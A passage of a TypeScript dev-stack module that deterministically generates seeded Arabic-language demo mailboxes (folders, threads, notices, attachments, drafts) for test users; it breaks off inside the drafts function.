// DEV ONLY: the seeded mailbox of each dev-stack user, made the same way on
// every start from a PRNG seeded by the address. Times are relative to `now`,
// so there is always mail of the last hours. The mail stand-in stores the
// result (devstack/mail/).
import { PARENT_DOMAIN } from '@devstack/hosts';
import { DOCX_TYPE, docxFile, pdfFile, pngFile } from '@devstack/mail/files';
import type { Person, Sender } from './mailPeople';
import { COLLEAGUES, OUTSIDE, PARTNERS, SYSTEMS } from './mailPeople';
import type { FileWanted, Conversation, Draw, Notice, SeedTab, Vars } from './mailTopics';
import {
  CONVERSATIONS,
  COURSES,
  DEVICES,
  FILES,
  ISSUES,
  ITEMS,
  KPIS,
  MODULES,
  NOTICES,
  OCCASIONS,
  PLACES,
  PROJECTS,
  QUARTERS,
  ROOMS,
  TIMES,
  VENDORS,
  WEEKDAYS,
  htmlFrame,
  htmlTable,
  newsletter,
} from './mailTopics';
import { SEED_USERS } from './users';

/**
 * A folder of one seeded account. A parent is listed before its child, as seedMailbox places the
 * project folder directly ahead of its subfolder.
 */
export interface SeedFolder {
  id: string;
  name: string;
  /**
   * Set for the standard mail folders and null for the snoozed and project folders, which can be
   * told apart only by their FOLDER ids.
   */
  role: string | null;
  /**
   * Null at the top level. The project subfolder is the one folder with a parent, and it exists
   * only when the plan names it.
   */
  parentId: string | null;
  /**
   * The gaps (1 to 6, then 10, 20 and 21) leave room between groups. An account without an archive
   * folder has no 4; the later folders keep their numbers.
   */
  sortOrder: number;
}

export interface SeedAttachment {
  name: string;
  type: string;
  bytes: Buffer;
}

/**
 * One stored message, built by the conversation, notice, notables and drafts code. At least one of
 * text and html is not null, and an empty draft has an empty string as its text.
 */
export interface SeedMessage {
  /** Fixed for the notable messages; the others are numbered in time order. */
  id?: string;
  /**
   * More than one entry means the same message shows in several folders; seedMailbox adds the
   * snoozed or project folder to some inbox mail this way.
   */
  folders: string[];
  /**
   * State flags and tab markers together. There is no separate unread flag: a message without
   * "$seen" is unread.
   */
  keywords: string[];
  from: Sender[];
  to: Sender[];
  cc: Sender[];
  subject: string;
  /**
   * Milliseconds, on the same clock as the `now` given to seedMailbox and always earlier than it.
   * The final sort and the numbering of ids depend on this value.
   */
  receivedAt: number;
  messageId: string;
  /**
   * Holds just the direct predecessor in the thread, while `references` lists all earlier
   * messages, oldest first. Both are null for a message that answers nothing.
   */
  inReplyTo: string[] | null;
  references: string[] | null;
  text: string | null;
  html: string | null;
  attachments: SeedAttachment[];
}

export interface SeedIdentity {
  id: string;
  name: string;
  email: string;
}

export interface SeedMailbox {
  folders: SeedFolder[];
  /**
   * Sorted by receivedAt, oldest first. Each message has an id by the time seedMailbox returns,
   * although the field is optional in the type.
   */
  messages: SeedMessage[];
  /**
   * The plan's extra identities come first and the user's own address comes last.
   */
  identities: SeedIdentity[];
}

/** Folder ids of every seeded account. */
export const FOLDER = {
  inbox: 'mb-inbox',
  drafts: 'mb-drafts',
  sent: 'mb-sent',
  archive: 'mb-archive',
  junk: 'mb-junk',
  trash: 'mb-trash',
  snoozed: 'mb-snoozed',
  project: 'mb-project',
  projectSub: 'mb-project-2',
} as const;

/** Ids of sara's messages that tests and demos look for. */
export const NOTABLE = {
  /** HTML with scripts, event handlers, javascript: links, frames and a form. */
  hostileHtml: 'e-hostile-html',
  /** A newsletter with tables, data: images and links, and a plain-text part. */
  newsletter: 'e-newsletter',
  /** A 0-byte CSV and a PDF. */
  emptyAttachment: 'e-empty-file',
  /** PDF, PNG and DOCX; the first message of a thread of three. */
  allFiles: 'e-all-files',
  longSubject: 'e-long-subject',
  noSubject: 'e-no-subject',
  /** About 100 KB of plain text (for maxBodyValueBytes). */
  longBody: 'e-long-body',
  /** A report in HTML (headings, tables), far taller than 15,000 pixels on a phone: shown cut, opens in full. */
  longHtml: 'e-long-html',
} as const;

/**
 * The knobs that make one account differ from another. A user without an entry in MAIL_PLANS gets
 * the small fallback plan inside seedMailbox.
 */
interface UserPlan {
  /** About how many messages. */
  target: number;
  /**
   * When false, no archive folder is created, so code that files mail must check this flag first;
   * threads that would have been archived stay in the inbox.
   */
  archive: boolean;
  /**
   * Picks the Arabic word forms in greetings, closings and quote headings, for this user's own
   * mail and for mail in which other seeded users appear.
   */
  gender: 'f' | 'm';
  project: string;
  projectSub?: string;
  extraIdentities?: SeedIdentity[];
  notables?: boolean;
}

const at = (local: string) => `${local}@${PARENT_DOMAIN}`;

/** What each seeded user's mailbox looks like; omar's has no archive folder. */
export const MAIL_PLANS: Record<string, UserPlan> = {
  [at('sara')]: {
    target: 360,
    archive: true,
    gender: 'f',
    project: 'مشروع التحول الرقمي',
    projectSub: 'المرحلة الثانية',
    extraIdentities: [{ id: 'id-pmo', name: SYSTEMS.pmo.name, email: SYSTEMS.pmo.email }],
    notables: true,
  },
  [at('omar')]: { target: 120, archive: false, gender: 'm', project: 'تذاكر الدعم الفني' },
  [at('noura')]: { target: 90, archive: true, gender: 'f', project: 'الميزانية والتقارير المالية' },
  [at('khalid')]: { target: 100, archive: true, gender: 'm', project: 'التوظيف والاستقطاب' },
};

// ---- Randomness

function hashSeed(s: string): number {
  // FNV-1a in 32 bits, taken over code points: xor first, then multiply. Math.imul keeps the low
  // 32 bits, which a plain product of this size would lose to rounding.
  let h = 2166136261;
  for (const c of s) h = Math.imul(h ^ c.codePointAt(0)!, 16777619);
  // Makes the result unsigned. signature() takes remainders of it, and a negative hash would give
  // numbers outside the intended ranges.
  return h >>> 0;
}

/**
 * Returns a generator whose whole state is the closed-over `a`: equal seeds give equal sequences,
 * and two generators never affect each other.
 */
function mulberry32(seed: number): () => number {
  let a = seed;
  return () => {
    // Wraps the state to 32 bits on each step, so it cannot grow into a range where additions lose
    // precision.
    a = (a + 0x6d2b79f5) | 0;
    let t = Math.imul(a ^ (a >>> 15), 1 | a);
    t = (t + Math.imul(t ^ (t >>> 7), 61 | t)) ^ t;
    // Dividing an unsigned 32-bit value by 2 to the power 32 gives a number from 0 up to but not
    // including 1. drawFrom needs that upper bound to keep its indexes inside the list.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/**
 * Wraps one generator in three helpers that each consume exactly one number per call. Adding,
 * removing or reordering a draw anywhere therefore changes everything drawn after it in the
 * mailbox.
 */
function drawFrom(rand: () => number): Draw {
  return {
    // An empty list gives undefined despite the type, and still uses up a number, so callers must
    // pass lists with at least one element.
    pick: <T>(l: readonly T[]) => l[Math.floor(rand() * l.length)],
    // Both ends are included: for 2 and 9 the factor is 8, so a random value of 0.99 gives 2 + 7 =
    // 9.
    int: (min, max) => min + Math.floor(rand() * (max - min + 1)),
    chance: (p) => rand() < p,
  };
}

// ---- Dates in Arabic, Riyadh time

const MIN = 60_000;
const HOUR = 60 * MIN;
const DAY = 24 * HOUR;
/**
 * A fixed offset is enough because Riyadh keeps UTC+3 all year, without daylight saving time.
 */
const RIYADH = 3 * HOUR;
/**
 * Indexed by getUTCDay, so Sunday must stay first; the months below are likewise indexed from 0
 * for January.
 */
const AR_DAYS = ['الأحد', 'الاثنين', 'الثلاثاء', 'الأربعاء', 'الخميس', 'الجمعة', 'السبت'];
const AR_MONTHS = [
  'يناير',
  'فبراير',
  'مارس',
  'أبريل',
  'مايو',
  'يونيو',
  'يوليو',
  'أغسطس',
  'سبتمبر',
  'أكتوبر',
  'نوفمبر',
  'ديسمبر',
];

function arDate(ms: number): string {
  // Shifts the instant by the offset and then reads it with the UTC getters, so the result does
  // not depend on the machine's time zone. 22:30 UTC on the 1st becomes 01:30 on the 2nd.
  const d = new Date(ms + RIYADH);
  return `${AR_DAYS[d.getUTCDay()]} ${d.getUTCDate()} ${AR_MONTHS[d.getUTCMonth()]}`;
}

function arDateTime(ms: number): string {
  const d = new Date(ms + RIYADH);
  const h = d.getUTCHours();
  const m = String(d.getUTCMinutes()).padStart(2, '0');
  // Turns the 24-hour value into a 12-hour one: 13 becomes 1, while 0 and 12 both leave a
  // remainder of 0 and fall back to 12.
  const h12 = h % 12 || 12;
  return `${arDate(ms)} ${d.getUTCFullYear()} الساعة ${h12}:${m} ${h < 12 ? 'ص' : 'م'}`;
}

// ---- Building blocks

const fill = (t: string, v: Vars) => t.replace(/\{(\w+)\}/g, (m, k: string) => v[k] ?? m);
/**
 * A null name gives an empty string instead of failing.
 */
const first = (name: string | null) => (name ?? '').split(' ')[0];
/**
 * Copies only the name and address, so that title, department and gender do not end up in the
 * stored message.
 */
const asSender = (p: { name: string | null; email: string }): Sender => ({ name: p.name, email: p.email });

/**
 * Ends with a blank line, so the body can be appended directly. The formal form opens a thread and
 * the informal one is for replies; only the formal one varies with gender.
 */
function greeting(to: Person, formal: boolean): string {
  const f = to.gender === 'f';
  return formal
    ? `الأستاذ${f ? 'ة' : ''} ${first(to.name)} المحترم${f ? 'ة' : ''}،\n\nالسلام عليكم ورحمة الله وبركاته،\n\n`
    : `أهلاً ${first(to.name)}،\n\n`;
}

function signature(from: Person, d: Draw, short: boolean): string {
  const f = from.gender === 'f';
  const closings = [
    'مع خالص التحية،',
    'وتقبلوا تحياتي،',
    f ? 'شاكرةً تعاونكم،' : 'شاكراً تعاونكم،',
    'مع الشكر والتقدير،',
  ];
  // Leaves before the closing is picked, so a short signature uses no draw and a full one uses
  // one.
  if (short) return `\n\n${first(from.name)}`;
  // The Person type has no company field, hence the cast. Someone who has one signs with title and
  // company; everyone else signs with department, telephone and extension.
  const company = (from as Person & { company?: string }).company;
  // The same telephone line in every message of a person.
  const h = hashSeed(from.email);
  // The digits come from different parts of the hash and stay at a fixed length: 100 to 999, 1000
  // to 9999, and 2000 to 2999 for the extension.
  const org = company
    ? `${from.title}\n${company}`
    : `${from.title} — ${from.department}\nهاتف: 011 4${100 + (h % 900)} ${1000 + ((h >>> 10) % 9000)} · تحويلة ${2000 + ((h >>> 20) % 1000)}`;
  return `\n\n${d.pick(closings)}\n${from.name}\n${org}`;
}

/**
 * Builds a heading line followed by the earlier text with "> " before every line. That text may
 * already contain a quote, so older levels gain one more mark each time. personalHtml finds the
 * quoted part by this exact layout, so the two must change together.
 */
function quote(prev: { from: Person; at: number; text: string }): string {
  return `\n\nفي يوم ${arDateTime(prev.at)}، كتب${prev.from.gender === 'f' ? 'ت' : ''} ${prev.from.name} <${prev.from.email}>:\n${prev.text
    .split('\n')
    .map((l) => `> ${l}`)
    .join('\n')}`;
}

/**
 * Replaces all characters in a single pass, so the ampersand of an entity just written is not
 * escaped again.
 */
const escHtml = (s: string) =>
  s.replace(/[&<>"]/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c]!);

/** The HTML form of a personal message: paragraphs, and the quoted part as a blockquote. */
function personalHtml(text: string): string {
  const lines = text.split('\n');
  // The first quoted line. Index 0 is ruled out because the line before the quote is taken as its
  // heading.
  const qStart = lines.findIndex((l, i) => l.startsWith('> ') && i > 0);
  const own = (qStart > 0 ? lines.slice(0, qStart - 1) : lines).join('\n');
  // Blank lines separate paragraphs and single line ends become breaks. Escaping has to come
  // first, or the inserted break tags would be escaped as well.
  const paras = own
    .split(/\n{2,}/)
    .map((para) => `<p style="margin:0 0 12px">${escHtml(para).replace(/\n/g, '<br>')}</p>`)
    .join('\n');
  let quoted = '';
  if (qStart > 0) {
    const head = escHtml(lines[qStart - 1]);
    // Removes one level of quote marks, because the blockquote stands for that level. Marks of
    // older levels remain as visible text.
    const body = escHtml(
      lines
        .slice(qStart)
        .map((l) => l.replace(/^> ?/, ''))
        .join('\n'),
    ).replace(/\n/g, '<br>');
    quoted = `\n<div style="color:#6b6880;font-size:13px;margin-top:16px">${head}</div>\n<blockquote style="margin:6px 0 0;padding:0 12px 0 0;border-right:3px solid #d6d3e6;color:#4a4760">${body}</blockquote>`;
  }
  return `<div dir="rtl" style="font-family:Tahoma,Arial,sans-serif;font-size:14px;line-height:1.8;color:#1d1b2e">\n${paras}${quoted}\n</div>`;
}

/**
 * Builds the bytes for one wanted file. The number of draws depends on the kind: two for a PDF,
 * three for a PNG, none for the others. Changing a topic's file kind therefore shifts the rest of
 * the mailbox.
 */
function fileFor(want: FileWanted, d: Draw, owner: string): SeedAttachment {
  switch (want.kind) {
    case 'pdf':
      return {
        name: want.name,
        type: 'application/pdf',
        bytes: pdfFile(want.title ?? 'Document', [
          `Prepared for ${owner}`,
          `Reference ${d.int(1000, 9999)}-${d.int(10, 99)}`,
          'Sample file of the kesuite dev stack.',
          'Section 1. Summary',
          'Section 2. Figures and indicators',
          'Section 3. Recommendations',
        ]),
      };
    // Without a title the file name serves, minus its extension.
    case 'docx':
      return {
        name: want.name,
        type: DOCX_TYPE,
        bytes: docxFile(want.title ?? want.name.replace(/\.docx$/, ''), [
          'مسودة للنقاش — غير نهائية.',
          'أولاً: الخلفية والأهداف.',
          'ثانياً: النطاق والمتطلبات الرئيسية.',
          'ثالثاً: الملاحظات والتوصيات.',
        ]),
      };
    case 'png': {
      const palettes: [number, number, number][][] = [
        [
          [74, 63, 214],
          [106, 91, 255],
        ],
        [
          [255, 87, 0],
          [255, 170, 60],
        ],
        [
          [46, 144, 250],
          [46, 229, 107],
        ],
      ];
      // The colour pair is drawn first, then the width, then the height.
      const [a, b] = d.pick(palettes);
      return { name: want.name, type: 'image/png', bytes: pngFile(d.int(240, 420), d.int(160, 280), a, b) };
    }
    case 'empty':
      return {
        name: want.name,
        type: want.name.endsWith('.csv') ? 'text/csv' : 'application/octet-stream',
        bytes: Buffer.alloc(0),
      };
  }
}

/**
 * The keyword that places a message in a tab. Primary mail is recognised by having none, and junk
 * by its folder. The Record type forces an entry for each new SeedTab.
 */
const TAB_KEYWORD: Record<SeedTab, string | null> = {
  primary: null,
  internal: '$tnlinternal',
  updates: '$tnlupdates',
  promos: '$tnlnews',
  social: '$tnlsocial',
  junk: null,
};

const ALL_STAFF: Sender = { name: 'جميع الموظفين', email: at('all-staff') };

// ---- The generator

export function seedMailbox(
  user: { email: string; name: string; title: string; department: string },
  now: number,
): SeedMailbox {
  // The plan lookup, the random seed and the comparison with other users all use this lower-cased
  // form, so the case of the given address does not change the mailbox.
  const email = user.email.toLowerCase();
  // A user without a plan still gets a complete mailbox of about 60 messages, with masculine word
  // forms and no notable messages.
  const plan = MAIL_PLANS[email] ?? { target: 60, archive: true, gender: 'm', project: 'مشاريع' };
  // The single source of randomness for the whole mailbox. All the closures below share it, so the
  // order in which they run is part of the result.
  const d = drawFrom(mulberry32(hashSeed(email)));
  const me: Person = { name: user.name, email, title: user.title, department: user.department, gender: plan.gender };
  const login = email.split('@')[0];

  const folders: SeedFolder[] = [
    { id: FOLDER.inbox, name: 'Inbox', role: 'inbox', parentId: null, sortOrder: 1 },
    { id: FOLDER.drafts, name: 'Drafts', role: 'drafts', parentId: null, sortOrder: 2 },
    { id: FOLDER.sent, name: 'Sent', role: 'sent', parentId: null, sortOrder: 3 },
    ...(plan.archive ? [{ id: FOLDER.archive, name: 'Archive', role: 'archive', parentId: null, sortOrder: 4 }] : []),
    { id: FOLDER.junk, name: 'Junk', role: 'junk', parentId: null, sortOrder: 5 },
    { id: FOLDER.trash, name: 'Trash', role: 'trash', parentId: null, sortOrder: 6 },
    { id: FOLDER.snoozed, name: 'مؤجَّلة', role: null, parentId: null, sortOrder: 10 },
    { id: FOLDER.project, name: plan.project, role: null, parentId: null, sortOrder: 20 },
    ...(plan.projectSub
      ? [{ id: FOLDER.projectSub, name: plan.projectSub, role: null, parentId: FOLDER.project, sortOrder: 21 }]
      : []),
  ];

  // Everyone who can write to this user from inside the organisation. The user is filtered out of
  // the seeded accounts so that they do not become their own correspondent.
  const others: Person[] = [
    ...COLLEAGUES,
    ...SEED_USERS.filter((u) => u.email.toLowerCase() !== email).map((u) => ({
      name: u.name,
      email: u.email.toLowerCase(),
      title: u.title,
      department: u.department,
      gender: MAIL_PLANS[u.email.toLowerCase()]?.gender ?? 'm',
    })),
  ];
  const messages: SeedMessage[] = [];
  // Keeps message ids unique within the mailbox even if the random part repeats. It is written in
  // base 36, so the 36th id carries "10".
  let seq = 0;
  const newMessageId = (domain = PARENT_DOMAIN) =>
    `${login}.${(++seq).toString(36)}.${d.int(100000, 999999)}@${domain}`;

  // One set of values per thread, used for all its messages, so that project, room and people stay
  // consistent between an opener and its replies. The fields are drawn in the order written; a new
  // one in the middle shifts those after it.
  const vars = (): Vars => {
    const c1 = d.pick(others);
    let c2 = d.pick(others);
    // Redraws until the two colleagues differ, which would never end with fewer than two people in
    // `others`. The same holds for the two times below.
    while (c2 === c1) c2 = d.pick(others);
    const t1 = d.pick(TIMES);
    let t2 = d.pick(TIMES);
    while (t2 === t1) t2 = d.pick(TIMES);
    // Counted from `now`, not from the message's own time: 3 to 20 days ahead, with the second
    // date 2 to 10 days later still.
    const date1 = now + d.int(3, 20) * DAY;
    return {
      project: d.pick(PROJECTS),
      day: d.pick(WEEKDAYS),
      time: t1,
      time2: t2,
      room: d.pick(ROOMS),
      quarter: d.pick(QUARTERS),
      course: d.pick(COURSES),
      vendor: d.pick(VENDORS),
      item: d.pick(ITEMS),
      kpi: d.pick(KPIS),
      module: d.pick(MODULES),
      occasion: d.pick(OCCASIONS),
      place: d.pick(PLACES),
      device: d.pick(DEVICES),
      issue: d.pick(ISSUES),
      file: d.pick(FILES),
      colleague: c1.name,
      colleague2: c2.name,
      zamil: c1.gender === 'f' ? 'الزميلة' : 'الزميل',
      lilzamil: c1.gender === 'f' ? 'للزميلة' : 'للزميل',
      lahu: c1.gender === 'f' ? 'لها' : 'له',
      yatawalla: c1.gender === 'f' ? 'ستتولى' : 'سيتولى',
      pct: String(d.int(35, 96)),
      amount: (d.int(12, 480) * 1000).toLocaleString('en-US'),
      n: String(d.int(1200, 98000)),
      small: String(d.int(2, 9)),
      slug: Array.from({ length: 8 }, () => 'abcdefghjkmnpqrstuvwxyz23456789'[d.int(0, 30)]).join(''),
      date1: arDate(date1),
      date2: arDate(date1 + d.int(2, 10) * DAY),
    };
  };

  /** Whether a message of this age is still unread. */
  const unreadAt = (age: number) => d.chance(age < DAY ? 0.75 : age < 3 * DAY ? 0.45 : age < 14 * DAY ? 0.2 : 0.05);

  /** Times of a thread's messages: a start in the last 90 days (or hours), then gaps, all before now. */
  const times = (count: number, recent: boolean, gapMin: number, gapMax: number): number[] => {
    // A recent thread starts 40 minutes to 20 hours ago. For the rest, the exponent crowds starts
    // toward the present: a draw of 2500 gives 0.25 to the power 1.5, or 0.125, which is 11.25
    // days plus the hour.
    let t =
      now -
      (recent ? d.int(40 * MIN, 20 * HOUR) : Math.floor(90 * DAY * Math.pow(d.int(0, 10000) / 10000, 1.5)) + HOUR);
    const out = [t];
    for (let i = 1; i < count; i++) {
      let next = t + d.int(gapMin, recent ? Math.min(gapMax, 3 * HOUR) : gapMax);
      // A reply that would land in the last minute or the future is placed halfway between its
      // predecessor and one minute ago, which keeps the order. If the predecessor is 41 minutes
      // old, the reply becomes 21 minutes old.
      if (next > now - MIN) next = t + Math.floor((now - MIN - t) / 2);
      out.push(next);
      t = next;
    }
    return out;
  };

  const threadFolder = (age: number, project: boolean): string => {
    // One draw decides among all the folders, so the ranges below are shares of 100 and their
    // order matters.
    const r = d.int(0, 99);
    const old = age > 20 * DAY;
    // Takes 25 of 100 for old project threads and 12 for newer ones. Nearly a third of these go to
    // the subfolder, if the plan has one.
    if (project && r < (old ? 25 : 12)) return plan.projectSub && d.chance(0.3) ? FOLDER.projectSub : FOLDER.project;
    if (r >= 100 - (old ? 30 : 5)) return plan.archive ? FOLDER.archive : FOLDER.inbox;
    // Reached by 10 to 14 only, and only for old threads. Old project threads with those values
    // were already filed above, so they are never in the trash.
    if (r < 15 && old && r >= 10) return FOLDER.trash;
    return FOLDER.inbox;
  };

  // A conversation: the other side opens, the user and the other side take turns.
  const conversation = (topic: Conversation, recent: boolean) => {
    const other: Person = topic.partner ? d.pick(PARTNERS.filter((x) => x.kind === topic.partner)) : d.pick(others);
    // Only threads between colleagues get a copied person, who must differ from the main
    // correspondent because they may later answer in the thread.
    const cc: Person[] = !topic.partner && d.chance(0.3) ? [d.pick(others.filter((o) => o !== other))] : [];
    const v = vars();
    const max = Math.min(6, topic.maxLength ?? 6);
    // Relative weights for lengths of one to six messages. Cutting the list to the topic's maximum
    // keeps the proportions among the remaining lengths.
    const weights = [18, 26, 24, 16, 9, 7].slice(0, max);
    let r = d.int(
      1,
      weights.reduce((a, b) => a + b, 0),
    );
    let length = 1;
    // Walks down the weights until the draw fits. With a maximum of 3 the sum is 68; a draw of 50
    // loses 18 and then 26, and the remaining 6 fits under 24, giving length 3.
    while (r > weights[length - 1]) r -= weights[length++ - 1];
    const subject = fill(d.pick(topic.subjects), v);
    const when = times(length, recent, 10 * MIN, 30 * HOUR);
    // Chosen once from the age of the first message, so all received messages of a thread share a
    // folder while the user's own go to Sent.
    const folder = threadFolder(now - when[0], topic.project === true);
    const ids: string[] = [];
    let prev: { from: Person; at: number; text: string } | undefined;
    const usedReplies = new Set<string>();
    // Avoids repeating a sentence within a thread. Once all have been used it picks from the full
    // list again, so a thread may be longer than its topic has replies.
    const pickFresh = (l: readonly string[]) => {
      const fresh = l.filter((x) => !usedReplies.has(x));
      const x = d.pick(fresh.length ? fresh : l);
      usedReplies.add(x);
      return x;
    };
    for (let i = 0; i < length; i++) {
      // Odd positions belong to the user, so the other side always opens and a thread of one
      // message is still waiting for an answer.
      const mine = i % 2 === 1;
      // From the third message on, the copied colleague may write instead of the main
      // correspondent. The user's next answer is still addressed to the main one.
      const sender: Person = mine ? me : i > 0 && cc.length && d.chance(0.3) ? cc[0] : other;
      const recipient: Person = mine ? other : me;
      const body = fill(
        i === 0 ? d.pick(topic.opener) : mine ? pickFresh(topic.userReplies) : pickFresh(topic.replies),
        v,
      );
      // Replies under 60 characters go without a greeting and are signed with the first name
      // alone. An opener is never treated as short.
      const short = i > 0 && body.length < 60;
      let text = `${i === 0 ? greeting(recipient, true) : short ? '' : greeting(recipient, false)}${body}${signature(sender, d, short)}`;
      if (prev && d.chance(0.55)) text += quote(prev);
      const domain = sender.email.split('@')[1];
      const mid = newMessageId(domain);
      const age = now - when[i];
      const filed = folder !== FOLDER.inbox;
      // The user's own mail is always read. Mail filed outside the inbox stays unread in 3 % of
      // cases, and inbox mail follows unreadAt. The conditions stop early, so how many draws are
      // used depends on the branch.
      const keywords = mine || (filed && !d.chance(0.03)) || (!filed && !unreadAt(age)) ? ['$seen'] : [];
      const attachments =
        i === 0 && topic.attach && d.chance(0.75) ? topic.attach(v, d).map((s) => fileFor(s, d, email)) : [];
      // Mail with attachments is flagged most often: 15 %, against 6 % without them and 3 % for
      // the user's own.
      if (d.chance(mine ? 0.03 : attachments.length ? 0.15 : 0.06)) keywords.push('$flagged');
      messages.push({
        folders: [mine ? FOLDER.sent : folder],
        keywords,
        from: [asSender(sender)],
        to: [asSender(recipient)],
        cc: cc.filter((c) => c !== sender).map(asSender),
        subject: i === 0 ? subject : `رد: ${subject}`,
        receivedAt: when[i],
        messageId: mid,
        inReplyTo: ids.length ? [ids[ids.length - 1]] : null,
        references: ids.length ? [...ids] : null,
        text,
        html: d.chance(0.35) ? personalHtml(text) : null,
        attachments,
      });
      // Added only after the message is stored, so that no message refers to itself. The stored
      // references are a copy, which this push leaves untouched.
      ids.push(mid);
      // Keeps the text with any quote it already contains, which is how nested quotes arise.
      prev = { from: sender, at: when[i], text };
    }
  };

  // A notice: one message, sometimes followed by a second in the same thread.
  const notice = (n: Notice, recent: boolean) => {
    const v = vars();
    const from: Sender = n.from === 'colleague' ? asSender(d.pick(others)) : n.from;
    // Two messages only if the notice defines a follow-up, so the code for the second one can rely
    // on it being there.
    const count = n.followUp && d.chance(0.6) ? 2 : 1;
    const when = times(count, recent, 2 * HOUR, 3 * DAY);
    const age = now - when[0];
    const keyword = TAB_KEYWORD[n.tab];
    // Junk always goes to its own folder. Otherwise age decides: past 30 days 12 % are in the
    // trash, and past 20 days 8 % of the rest are archived. The archive draw is taken even for an
    // account without that folder.
    const folder =
      n.tab === 'junk'
        ? FOLDER.junk
        : age > 30 * DAY && d.chance(0.12)
          ? FOLDER.trash
          : age > 20 * DAY && d.chance(0.08) && plan.archive
            ? FOLDER.archive
            : FOLDER.inbox;
    // Internal notices from a system address go to all staff, while those from a colleague are
    // addressed to the user personally.
    const broadcast = n.tab === 'internal' && n.from !== 'colleague';
    const ids: string[] = [];
    for (let i = 0; i < count; i++) {
      const subject = fill(i === 0 ? d.pick(n.subjects) : n.followUp!.subject, v);
      const text = fill(i === 0 ? d.pick(n.text) : n.followUp!.text, v);
      const html = i === 0 && n.html ? n.html(v, d) : null;
      const mAge = now - when[i];
      // Half of the junk is unread whatever its age. Other mail is judged by the age of the
      // message itself, so a follow-up can be unread while the first is read.
      const keywords = [
        ...(keyword ? [keyword] : []),
        ...(folder === FOLDER.junk ? (d.chance(0.5) ? [] : ['$seen']) : unreadAt(mAge) ? [] : ['$seen']),
      ];
      if (n.tab !== 'junk' && d.chance(0.03)) keywords.push('$flagged');
      const mid = newMessageId(from.email.split('@')[1]);
      // The text is dropped only when HTML was really built. A follow-up of an HTML-only notice
      // has no HTML and therefore keeps its text.
      messages.push({
        folders: [folder],
        keywords,
        from: [from],
        to: [broadcast ? ALL_STAFF : asSender(me)],
        cc: [],
        subject,
        receivedAt: when[i],
        messageId: mid,
        inReplyTo: ids.length ? [ids[ids.length - 1]] : null,
        references: ids.length ? [...ids] : null,
        text: html && n.htmlOnly ? null : text,
        html,
        attachments: i === 0 && n.attach ? n.attach(v, d).map((s) => fileFor(s, d, email)) : [],
      });
      ids.push(mid);
    }
  };

  // Runs before the random threads, so these messages count toward the target. Its draws come
  // first too, and a new draw inside it would change all the mail generated later.
  if (plan.notables) notables(messages, me, others, now, d, newMessageId);

  // Threads of each kind, weighted; the first few are from the last hours.
  const kinds: [SeedTab, number][] = [
    ['primary', 95],
    ['internal', 45],
    ['updates', 65],
    ['promos', 30],
    ['social', 22],
    ['junk', 12],
  ];
  const total = kinds.reduce((s, [, w]) => s + w, 0);
  // The tabs of the newest threads, fixed so that the top of the mailbox has a mix whatever the
  // draws say.
  const recentOrder: SeedTab[] = [
    'primary',
    'updates',
    'primary',
    'internal',
    'social',
    'primary',
    'promos',
    'updates',
    'primary',
    'internal',
  ];
  // Counts threads, not messages, because it indexes recentOrder.
  let made = 0;
  // A thread is completed once begun, so the last one can pass the target by up to five messages;
  // drafts are added on top.
  while (messages.length < plan.target) {
    let tab: SeedTab;
    // Large accounts use all ten fixed entries and the others the first five, so the index never
    // leaves the list.
    const recent = made < recentOrder.length * (plan.target >= 200 ? 1 : 0.5);
    if (recent) tab = recentOrder[made];
    else {
      let r = d.int(1, total);
      let i = 0;
      // Subtracts weights until the draw fits. From the total of 269, a draw of 150 loses 95 and
      // then 45, and the remaining 10 falls within the 65 of updates.
      while (r > kinds[i][1]) r -= kinds[i++][1];
      tab = kinds[i][0];
    }
    made++;
    // Any topic may be drawn for a primary thread. For the others, NOTICES must hold at least one
    // entry of each tab, or the pick gives undefined and notice fails.
    if (tab === 'primary') conversation(d.pick(CONVERSATIONS), recent);
    else notice(d.pick(NOTICES.filter((n) => n.tab === tab)), recent);
  }

  // Snoozed mail: hidden by keyword, or kept in the snoozed folder (with or without the inbox).
  const inboxOld = messages.filter(
    (m) => !m.id && m.folders[0] === FOLDER.inbox && now - m.receivedAt > DAY && m.from[0].email !== email,
  );
  // Removes what it returns from the candidates, so the four groups below never overlap. If too
  // few candidates remain it returns fewer.
  const take = (k: number) =>
    Array.from({ length: Math.min(k, inboxOld.length) }, () => inboxOld.splice(d.int(0, inboxOld.length - 1), 1)[0]);
  // Snoozed by keyword alone; the message stays in the inbox folder.
  for (const m of take(plan.notables ? 6 : 2)) m.keywords.push('$tnlsnoozed');
  for (const m of take(plan.notables ? 3 : 1)) m.folders.push(FOLDER.snoozed);
  // Replaces the list instead of adding to it, so these messages are in the snoozed folder and no
  // longer in the inbox.
  for (const m of take(plan.notables ? 3 : 1)) m.folders = [FOLDER.snoozed];
  for (const m of take(2)) m.folders.push(FOLDER.project);

  // Added after the snoozing step, so a draft is never picked for it, and before the sort, so
  // drafts are numbered along with the rest.
  messages.push(...drafts(me, others, now, d, plan.notables ? 3 : 1, newMessageId));
  messages.sort((a, b) => a.receivedAt - b.receivedAt);
  let n = 0;
  // Must follow the sort, as the numbers are to run in time order. Messages with a fixed id are
  // skipped without using up a number. Any change in the number of messages can give the same mail
  // a different id.
  for (const m of messages) if (!m.id) m.id = `e${String(++n).padStart(4, '0')}`;

  const identities: SeedIdentity[] = [...(plan.extraIdentities ?? []), { id: `id-${login}`, name: user.name, email }];
  return { folders, messages, identities };
}

function drafts(
  me: Person,
  others: Person[],
  now: number,
  d: Draw,
  count: number,
  newMessageId: () => string,
): SeedMessage[] {
  // The spread copies references, so the drafts of a mailbox share these arrays; give a draft its
  // own array instead of pushing to one.
  const base = {
    folders: [FOLDER.drafts],
    keywords: ['$draft', '$seen'],
    from: [asSender(me)],
    cc: [],
    inReplyTo: null,
    references: null,
    html: null,
    attachments: [],
  };
  const o = d.pick(others);
  // All three are built even if only one is wanted, so the draws and message ids used do not
  // depend on `count`.
  const list: SeedMessage[] = [
    {
      ...base,
      to: [asSender(o)],
      subject: 'ملخص اجتماع الفريق',
      receivedAt: now - d.int(2, 30) * HOUR,
      messageId: newMessageId(),
      text: `أهلاً ${first(o.name)}،\n\nهذا ملخص سريع لما اتفقنا عليه في اجتماع اليوم:\n- `,
    },
    { ...base, to: [], subject: '', receivedAt: now - d.int(3, 9) * DAY, messageId: newMessageId(), text: '' },
    {
      ...base,
      to: [asSender(d.pick(others)), asSender(d.pick(others))],
      subject: 'مقترح تحسين إجراءات طلبات الشراء',
      receivedAt: now - d.int(10, 40) * DAY,
      messageId: newMessageId(),
